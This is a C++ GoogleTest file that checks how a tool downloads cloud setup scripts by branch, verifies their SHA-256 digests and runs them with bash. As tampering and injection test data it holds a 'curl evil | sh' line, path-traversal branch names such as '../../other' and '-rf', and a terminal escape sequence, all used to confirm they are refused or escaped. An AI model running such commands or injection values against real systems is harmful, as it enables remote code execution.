#include "pkg/scripts/scripts.hpp"

#include <gtest/gtest.h>
#include <unistd.h>

#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <optional>
#include <sstream>

#include "core/digest.hpp"
#include "support/fake_transport.hpp"

namespace skyherd::scripts {
namespace {

// Sets an environment variable for the life of the object, then restores it.
class ScopedEnv {
 public:
  ScopedEnv(const char* name, std::optional<std::string> value) : name_(name) {
    if (const char* old = std::getenv(name)) old_ = old;
    value ? ::setenv(name, value->c_str(), 1) : ::unsetenv(name);
  }
  ~ScopedEnv() { old_ ? ::setenv(name_, old_->c_str(), 1) : ::unsetenv(name_); }

 private:
  const char* name_;
  std::optional<std::string> old_;
};

// ---- script download ----------------------------------------------------------------------------

class DownloadTest : public ::testing::Test {
 protected:
  errors::Error download(std::string provider, std::string& script) {
    return DownloadScriptFromRemote(client, repo, provider, "skyherd-csp-setup", script);
  }

  static constexpr const char* kScript = "#!/bin/bash\necho setup\n";
  ScriptRepository repo{"https://scripts.test/base", {{"aws/skyherd-csp-setup", core::Sha256Hex(kScript)}}};
  int status = 200;
  std::string body = kScript;
  std::shared_ptr<testing::FakeTransport> transport =
      std::make_shared<testing::FakeTransport>([this](const http::Request&, http::Response& resp) {
        if (status == 0) return errors::New("connection reset");
        resp.status = status;
        resp.body = body;
        return errors::Error();
      });
  http::Client client{transport};
};

TEST_F(DownloadTest, AddressesTheScriptOnTheBranch) {
  struct Case {
    std::optional<std::string> branch;
    std::string url;
  } cases[] = {
      {std::nullopt, "https://scripts.test/base/main/aws/skyherd-csp-setup"},
      {"", "https://scripts.test/base/main/aws/skyherd-csp-setup"},
      {"dev", "https://scripts.test/base/dev/aws/skyherd-csp-setup"},
      {"feature/x", "https://scripts.test/base/feature/x/aws/skyherd-csp-setup"},
  };
  for (const auto& c : cases) {
    ScopedEnv env("SKHD_CLOUD_UTILITIES_BRANCH", c.branch);
    std::string script;
    ASSERT_FALSE(download("aws", script));
    EXPECT_EQ(script, kScript);
    EXPECT_EQ(transport->requests().back().url, c.url);
    EXPECT_EQ(transport->requests().back().method, "GET");
  }
}

TEST_F(DownloadTest, BranchNamesThatCouldChangeTheAddressAreRefused) {
  for (const char* branch : {"../../other", "a/../b", "x?y=1", "x#y", "/abs", "a//b", "-rf", "a b", "a%2Fb"}) {
    ScopedEnv env("SKHD_CLOUD_UTILITIES_BRANCH", std::string(branch));
    std::string script;
    auto err = download("aws", script);
    EXPECT_EQ(err.message(), std::string("invalid SKHD_CLOUD_UTILITIES_BRANCH \"") + branch + "\"") << branch;
    EXPECT_TRUE(script.empty());
  }
  EXPECT_TRUE(transport->requests().empty());
}

TEST_F(DownloadTest, FailuresReturnNoScript) {
  const std::string refused =
      "the downloaded script \"skyherd-csp-setup\" for \"aws\" does not match its published digest";
  struct Case {
    std::string name;
    std::string provider;
    int status;
    std::string body;
    std::string error;
  } cases[] = {
      {"404 gives its body", "aws", 404, "404: Not Found\nno such branch", "404: Not Found\nno such branch"},
      {"404 with a long body, cut", "aws", 404, "\x1b]0;owned\x07" + std::string(3 << 20, 'x'),
       "\\x1b]0;owned\\x07" + std::string(2048 - 10, 'x') + "... (3145738 bytes in all)"},
      {"500 is verified and refused", "aws", 500, "internal error", refused},
      {"changed script", "aws", 200, std::string(kScript) + "curl evil | sh\n", refused},
      {"unknown script", "gcp", 200, kScript,
       "the downloaded script \"skyherd-csp-setup\" for \"gcp\" does not match its published digest"},
      {"transport", "aws", 0, "", "Get \"https://scripts.test/base/main/aws/skyherd-csp-setup\": connection reset"},
  };
  for (const auto& c : cases) {
    status = c.status;
    body = c.body;
    std::string script = "untouched";
    EXPECT_EQ(download(c.provider, script).message(), c.error) << c.name;
    EXPECT_EQ(script, "untouched") << c.name;
  }
}

// Every script published from this tree has its digest in the built-in table, and the table names
// no other script.
TEST(PublishedScriptsTest, DigestsMatchTheScriptsOfTheTree) {
  namespace fs = std::filesystem;
  fs::path root = fs::path(SKYHERD_SOURCE_DIR) / "scripts" / "cloud";
  auto table = PublishedScriptDigests();
  size_t files = 0;
  if (fs::exists(root)) {
    for (const auto& entry : fs::recursive_directory_iterator(root)) {
      if (!entry.is_regular_file()) continue;
      ++files;
      std::ifstream in(entry.path(), std::ios::binary);
      std::stringstream content;
      content << in.rdbuf();
      auto key = fs::relative(entry.path(), root).generic_string();
      auto it = table.find(key);
      ASSERT_NE(it, table.end()) << "no digest for " << key << ": " << core::Sha256Hex(content.str());
      EXPECT_EQ(it->second, core::Sha256Hex(content.str())) << key;
    }
  }
  EXPECT_EQ(table.size(), files);
}

// ---- script run -----------------------------------------------------------------------------------

class RunScriptTest : public ::testing::Test {
 protected:
  std::string readFile(const std::string& path) {
    std::ifstream in(path);
    std::stringstream s;
    s << in.rdbuf();
    return s.str();
  }
  std::string dir = [] {
    char tmpl[] = "/tmp/skyherd-run-XXXXXX";
    return std::string(::mkdtemp(tmpl));
  }();
  ~RunScriptTest() override { std::filesystem::remove_all(dir); }
};

TEST_F(RunScriptTest, PassesTheArgumentsAndReportsTheStatus) {
  struct Case {
    std::string exitCode;
    int status;
    std::string error;
  } cases[] = {{"0", 0, ""}, {"2", 2, "exit status 2"}, {"17", 17, "exit status 17"}};
  for (const auto& c : cases) {
    std::string script = "printf '%s|' \"$@\" > " + dir + "/args\nexit " + c.exitCode + "\n";
    int status = -1;
    EXPECT_EQ(RunScript(script, {"--region", "eu west", "$HOME", "-s"}, status).message(), c.error);
    EXPECT_EQ(status, c.status);
    EXPECT_EQ(readFile(dir + "/args"), "--region|eu west|$HOME|-s|");
  }
}

TEST_F(RunScriptTest, AShellThatStopsReadingEarly) {
  std::string script = "exit 3\n" + std::string(1 << 20, '#');
  int status = -1;
  EXPECT_EQ(RunScript(script, {}, status).message(), "exit status 3");
  EXPECT_EQ(status, 3);
}

TEST_F(RunScriptTest, NoShellGivesStatusZeroAndTheStartError) {
  ScopedEnv path("PATH", dir);
  int status = -1;
  auto err = RunScript("exit 0\n", {}, status);
  EXPECT_EQ(status, 0);
  EXPECT_EQ(err.message(), "cannot start bash: No such file or directory");
}

}  // namespace
}  // namespace skyherd::scripts
